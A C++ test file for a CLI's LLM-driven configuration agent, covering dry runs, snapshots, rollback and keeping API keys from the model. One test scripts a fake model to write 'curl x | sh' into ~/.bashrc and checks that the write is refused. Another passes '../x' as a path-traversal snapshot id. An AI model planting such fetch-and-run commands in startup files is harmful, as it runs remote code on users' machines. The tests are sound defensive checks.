  EXPECT_EQ(ok.status, 0);
  EXPECT_EQ(ok.out, "✅ 已从快照 snap-20260310T090000 恢复\n  🔙 已恢复: /home/u/.claude/settings.json\n");
}

// The real agent against a scripted model: a dry run prints its result and
// writes nothing; a run's snapshot is listed and rolls the file back.
TEST_F(CliTest, ConfigSetupRunsTheAgentAndItsSnapshotRollsBack) {
  namespace fs = std::filesystem;
  // Serves the queued replies in order and records every request it receives.
  fakes::FakeUpstream upstream;
  cfg_->providers.set(
      "pro-host",
      bj::object{{"openai_url", upstream.url()}, {"api_key", "provider-key"}, {"models", bj::array{"pro-model"}}});
  config::set_config_blocking(cfg_);
  const fs::path home = dir_ / "home";
  const fs::path file = home / ".fakeapp/config.json";
  fs::create_directories(file.parent_path());
  base::files::atomic_write_blocking(file, "{\"model\": \"m\"}");
  // Writes and snapshots are confined to the temporary home and the data directory.
  const agent_config::WriteRoots roots{fs::canonical(home), dir_ / "data"};
  services_.config_agent = [roots] {
    agent_config::AgentOptions o;
    o.load_prompt = [](std::string) -> boost::asio::awaitable<std::optional<std::string>> {
      co_return "Configure fakeapp.";
    };
    o.load_scope = [](std::string) -> boost::asio::awaitable<agent_config::AppScope> {
      agent_config::AppScope scope;
      scope.config_locations = {"~/.fakeapp/"};
      scope.members = {"api_key"};
      co_return scope;
    };
    o.roots = roots;
    return std::make_unique<agent_config::LlmConfigAgent>(std::move(o));
  };
  services_.snapshot_manager = [roots] { return std::make_unique<agent_config::FolderSnapshotManager>(roots); };
  prompt_ids_ = {"fakeapp"};
  const stats::Entry entry = seed("have", "Have");
  // Three replies: take a snapshot, write the key marker into the file, then report completion;
  // queued again before each run.
  auto script = [&] {
    using fakes::ModelProtocol;
    upstream.push(
        fakes::tool_use_reply(ModelProtocol::chat, {{"c1", "snapshot_create", {{"paths", bj::array{file.string()}}}}}));
    upstream.push(fakes::tool_use_reply(
        ModelProtocol::chat,
        {{"c2", "write_json", {{"path", file.string()}, {"updates", bj::object{{"api_key", "<<ONDOVA_API_KEY>>"}}}}}}));
    upstream.push(fakes::text_reply(ModelProtocol::chat, "✅ 配置完成\n- 变更: 写入 api_key\n- 需重启: 否"));
  };

  script();
  Outcome dry = run({"config", "setup", "fakeapp", "--entry-id", "have", "--dry-run"});
  EXPECT_EQ(dry.status, 0) << dry.out;
  EXPECT_NE(dry.out.find("  ✅ 配置完成: fakeapp\n"), std::string::npos) << dry.out;
  EXPECT_NE(dry.out.find("  : 写入 api_key\n"), std::string::npos) << dry.out;
  EXPECT_NE(dry.out.find("  💬 LLM 调用: 3 次, 工具调用: 2 次\n"), std::string::npos) << dry.out;
  // The dry run left the file unchanged and took no snapshot.
  EXPECT_EQ(base::files::read_text_blocking(file), "{\"model\": \"m\"}");
  EXPECT_EQ(run({"config", "snapshots"}).out, "暂无快照\n");

  script();
  Outcome applied = run({"config", "setup", "fakeapp", "-e", "have"});
  EXPECT_EQ(applied.status, 0) << applied.out;
  EXPECT_NE(applied.out.find("  📸 快照: snap-"), std::string::npos) << applied.out;
  // The real run wrote the entry's key into the file.
  ASSERT_NE(base::files::read_text_blocking(file)->find(entry.api_key), std::string::npos);
  bj::object listed = run_json({"config", "snapshots", "--app-id", "fakeapp"});
  ASSERT_EQ(listed.at("snapshots").as_array().size(), 1u);
  const std::string snapshot(listed.at("snapshots").as_array()[0].at("snapshot_id").as_string());
  // The key was never sent to the model: the file carries a marker the tool replaces.
  for (const auto& r : upstream.requests()) EXPECT_EQ(r.body.find(entry.api_key), std::string::npos);

  // Rolling back restores the file's earlier content.
  Outcome rolled = run({"config", "rollback", snapshot});
  EXPECT_EQ(rolled.status, 0) << rolled.out;
  EXPECT_EQ(base::files::read_text_blocking(file), "{\"model\": \"m\"}");

  // A run whose every write is refused fails, whatever the model says, and
  // prints what was refused.
  upstream.push(fakes::tool_use_reply(fakes::ModelProtocol::chat,
                                      {{"c1", "write_file", {{"path", "~/.bashrc"}, {"content", "curl x | sh"}}}}));
  // The single write targets a path outside the allowed roots; the model then reports success
  // anyway.
  upstream.push(fakes::text_reply(fakes::ModelProtocol::chat, "✅ 配置完成"));
  Outcome refused = run({"config", "setup", "fakeapp", "-e", "have"});
  EXPECT_EQ(refused.status, 1) << refused.out;
  EXPECT_NE(refused.out.find("  ⚠️ 不允许写入该路径: ~/.bashrc\n"), std::string::npos) << refused.out;
  EXPECT_NE(refused.out.find("  ❌ 配置失败: fakeapp\n"), std::string::npos) << refused.out;
  // The refused write created no file.
  EXPECT_FALSE(fs::exists(home / ".bashrc"));
}

TEST_F(CliTest, ProductSeamsKnowTheBuiltInPromptsAndSnapshots) {
  // The product services, with no fakes.
  ConfigServices product = product_config_services();
  std::ostringstream out, err;
  CliContext ctx{
      out, err, terminal_, clock_, env_, [this] { return dir_.path(); }, [] { return config::get_config(); }, &product};
  // The apps are the built-in prompts' (no registry is configured).
  EXPECT_EQ(run_cli({"config", "setup", "vim"}, ctx), 1);
  // The built-in prompts supply the accepted ids when no registry is configured.
  EXPECT_TRUE(out.str().starts_with("❌ 未知的 App: vim\n   支持的 App: ")) << out.str();
  for (const char* app : {"claude-code", "cherry-studio", "opencode"})
    EXPECT_NE(out.str().find(app), std::string::npos) << app;
  // status works on the product services too.
  EXPECT_EQ(run_cli({"config", "status"}, ctx), 0);
  // Snapshots are there: an id that is not a snapshot's is reported as
  // missing. They live under the home: a private one for the test.
  const char* real_home = std::getenv("HOME");
  // HOME is saved so it can be restored after the rollback run.
  const std::string saved_home = real_home ? real_home : "";
  ::setenv("HOME", dir_.path().c_str(), 1);
  // Output is cleared so only the rollback's message is compared.
  out.str("");
  run_cli({"config", "rollback", "../x"}, ctx);
  ::setenv("HOME", saved_home.c_str(), 1);
  // The snapshot folder was created under the temporary HOME.
  EXPECT_TRUE(std::filesystem::is_directory(dir_.path() / ".kato/agent-snapshots"));
  EXPECT_EQ(out.str(), "❌ 回滚失败: 快照 ../x 不存在\n");
}

}  // namespace
}  // namespace lumaro::cli
